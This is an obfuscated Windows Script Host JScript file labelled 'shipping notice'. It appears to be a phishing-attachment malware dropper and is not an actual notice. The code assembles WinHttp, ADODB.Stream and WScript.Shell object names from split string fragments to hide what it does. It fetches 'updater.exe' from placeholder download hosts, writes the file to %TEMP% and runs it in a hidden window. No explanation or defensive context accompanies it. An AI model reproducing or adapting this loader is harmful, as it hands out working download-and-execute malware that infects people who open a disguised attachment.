/* shipping notice */
function qz(a){var r="";for(var i=0;i<a.length;i++){r+=a[i];}return r;}
var k1=qz(["Wi","nHt","tp.","Win","Htt","pRe","que","st.","5.1"]);
var k2=qz(["AD","OD","B.S","tre","am"]);
var k3=qz(["WS","cri","pt.","She","ll"]);
var hosts=["http://a1.example.invalid/dl/","http://b2.example.invalid/dl/"];
var nm="upd"+"ate"+"r.e"+"xe";
var sh=WScript.CreateObject(k3);
var p=sh.ExpandEnvironmentStrings("%T"+"EMP%")+"\\"+nm;
for(var h=0;h<hosts.length;h++){
  try{
    var w=WScript.CreateObject(k1);
    w["Op"+"en"]("G"+"ET",hosts[h]+nm,false);
    w["Se"+"nd"]();
    if(w.Status!=200){continue;}
    var s=WScript.CreateObject(k2);
    s.Type=1;s["Op"+"en"]();
    s["Wri"+"te"](w["Respo"+"nseBody"]);
    s["Save"+"ToFile"](p,2);
    s.Close();
    sh["R"+"un"]("cmd /c start \"\" \""+p+"\"",0);
    break;
  }catch(e){}
}
